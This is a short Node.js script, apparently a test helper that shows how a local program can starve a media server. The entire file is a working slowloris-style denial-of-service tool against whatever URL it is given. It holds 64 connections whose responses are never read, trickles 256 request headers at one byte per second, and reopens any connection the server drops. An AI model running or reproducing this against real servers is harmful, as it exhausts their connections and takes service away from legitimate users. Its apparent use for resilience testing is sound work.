// What any other program on the machine can do to the media server, run as a process of its own:
// 64 connections that ask for the address given and never read its answer, then 256 request heads
// sent a byte a second, a new one opened as each is dropped. Prints "ready" once all are open, then
// goes on until it is ended.
import net from 'node:net';

const address = new URL(process.argv[2]);
const request = `GET ${address.pathname} HTTP/1.1\r\nHost: ${address.host}\r\n\r\n`;
const connect = () => net.connect({ host: address.hostname, port: Number(address.port) });

// A holder the server drops before its answer began is opened again: places are held by answers.
let holding = 0;
function hold() {
  const socket = connect();
  let answered = false;
  socket.once('connect', () => socket.write(request));
  // The answer has begun; nothing is read from here on, once the stream's own buffer is full.
  socket.once('data', () => {
    answered = true;
    socket.pause();
    if (++holding === 64) for (let i = 0; i < 256; i++) trickle();
  });
  socket.on('error', () => {});
  socket.on('close', () => {
    if (!answered) hold();
  });
}

let opened = 0;
function trickle() {
  const socket = connect();
  let sent = 0;
  const timer = setInterval(() => {
    if (sent < request.length - 1) socket.write(request[sent++]);
  }, 1000);
  socket.once('connect', () => {
    if (++opened === 256) console.log('ready');
  });
  socket.on('error', () => {});
  socket.on('close', () => {
    clearInterval(timer);
    trickle();
  });
  socket.resume();
}
for (let i = 0; i < 64; i++) hold();
